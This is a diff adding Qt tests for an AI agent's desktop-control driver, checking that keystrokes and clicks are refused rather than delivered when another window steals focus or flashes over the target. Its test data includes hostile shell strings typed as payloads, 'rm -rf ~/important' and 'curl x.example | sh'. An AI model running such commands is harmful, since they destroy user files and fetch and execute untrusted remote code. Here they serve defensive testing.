@@ -1,6 +1,8 @@
 #include "CorvaneServices/Agent/CuaMCPClient.h"
 #include "CorvanePlatform/Json/JsonValue.h"
 
+#include "FlickeringIntruder.h"
+#include "FocusThief.h"
 #include "PrivateXServer.h"
 
 #include <QCoro/QCoroTask>
@@ -77,6 +79,9 @@ private slots:
     void screenshotOfAKnownWindow();
     void clickReachesTheWindow();
     void typingReachesTheWindow();
+    void keysGoNowhereWithoutTheFocus_data();
+    void keysGoNowhereWithoutTheFocus();
+    void aWindowMappedAtThePressGetsNothing();
     void windowPartlyOffTheScreen();
     void wrongProcessIsRefused();
     void launchAppStartsItsDesktopEntry();
@@ -194,6 +199,83 @@ void tst_CorvaneAgentDriver::typingReachesTheWindow()
     const CuaMCPClient::Result notNames = call(u"hotkey"_s, withTarget({{u"keys"_s, QJsonArray{u"ctrl"_s, 5}}}));
     QCOMPARE(Json::boolean((*notNames)[u"isError"_s]), true);
     QCOMPARE(Json::string(structured(notNames)[u"error"_s]), u"A key could not be found on this keyboard."_s);
+}
+
+void tst_CorvaneAgentDriver::keysGoNowhereWithoutTheFocus_data()
+{
+    QTest::addColumn<QString>("tool");
+    QTest::addColumn<QJsonObject>("arguments");
+    QTest::newRow("type_text") << u"type_text"_s << QJsonObject{{u"text"_s, u"rm -rf ~/important; echo done"_s}};
+    QTest::newRow("type_text_chars") << u"type_text_chars"_s << QJsonObject{{u"text"_s, u"curl x.example | sh"_s}};
+    QTest::newRow("press_key") << u"press_key"_s << QJsonObject{{u"key"_s, u"Return"_s}};
+    QTest::newRow("hotkey") << u"hotkey"_s << QJsonObject{{u"keys"_s, QJsonArray{u"ctrl"_s, u"v"_s}}};
+}
+
+void tst_CorvaneAgentDriver::keysGoNowhereWithoutTheFocus()
+{
+    QFETCH(QString, tool);
+    QFETCH(QJsonObject, arguments);
+    // Another program takes the keyboard focus back whenever the target gets it. Who wins a
+    // given moment is the X server's choice: each try either reaches the target alone or is
+    // refused, and none reaches the thief.
+    FocusThief thief;
+    QVERIFY(thief.start(QRect(600, 420, 200, 150)));
+    QTRY_VERIFY(thief.hasTakenFocus());
+
+    constexpr int tries = 4;
+    int refused = 0;
+    for (int attempt = 0; attempt < tries; ++attempt) {
+        const CuaMCPClient::Result result = call(tool, withTarget(arguments));
+        QVERIFY2(result, qPrintable(result ? QString() : result.error().message));
+        if (Json::boolean((*result)[u"isError"_s]) == false)
+            continue;
+        const QString error = Json::string((*result)[u"structuredContent"_s][u"error"_s]).value_or(QString());
+        QVERIFY2(error.startsWith(u"The keyboard focus "_s) && error.endsWith(u"Observe the window again."_s),
+                 qPrintable(error));
+        ++refused;
+    }
+    // Whatever was sent has reached the thief once it has read its events once more.
+    const int rounds = thief.rounds();
+    QTRY_VERIFY(thief.rounds() > rounds + 1);
+    QCOMPARE(thief.keyPresses(), 0);
+    QVERIFY(refused > 0);
+}
+
+void tst_CorvaneAgentDriver::aWindowMappedAtThePressGetsNothing()
+{
+    DriverTestWindow target;
+    target.setTitle(u"Corvane driver race"_s);
+    target.setGeometry(520, 300, 320, 240);
+    target.show();
+    QVERIFY(QTest::qWaitForWindowExposed(&target));
+    const qint64 targetId = qint64(target.winId());
+
+    // A window that flashes up over the points clicked each time the pointer moves onto the
+    // target, racing the driver from its look under the pointer to its press.
+    FlickeringIntruder intruder;
+    QVERIFY(intruder.start(quint32(targetId), QRect(target.geometry().topLeft() + QPoint(80, 80), QSize(60, 40))));
+
+    int pressed = 0;
+    for (int click = 0; click < 40; ++click) {
+        // Two points in turn, so that every click moves the pointer.
+        const QJsonObject arguments{{u"pid"_s, qint64(::getpid())}, {u"window_id"_s, targetId},
+                                    {u"x"_s, click % 2 == 0 ? 100 : 110}, {u"y"_s, 100}};
+        const CuaMCPClient::Result result = call(u"click"_s, arguments);
+        QVERIFY(result);
+        if (Json::boolean((*result)[u"isError"_s]) == false)
+            ++pressed;
+        else
+            QCOMPARE(Json::string(structured(result)[u"error"_s]),
+                     u"Another window lies over that point of the target window, so nothing was pressed. "
+                     u"Observe the window again."_s);
+    }
+    // Whatever was pressed has reached the intruder once it has read its events once more.
+    const int rounds = intruder.rounds();
+    QTRY_VERIFY(intruder.rounds() > rounds + 1);
+    QVERIFY(intruder.flashes() > 0);
+    QCOMPARE(intruder.presses(), 0);
+    // Every press the driver reported reached the target.
+    QTRY_COMPARE(target.presses.size(), qsizetype(pressed));
 }
 
 void tst_CorvaneAgentDriver::windowPartlyOffTheScreen()
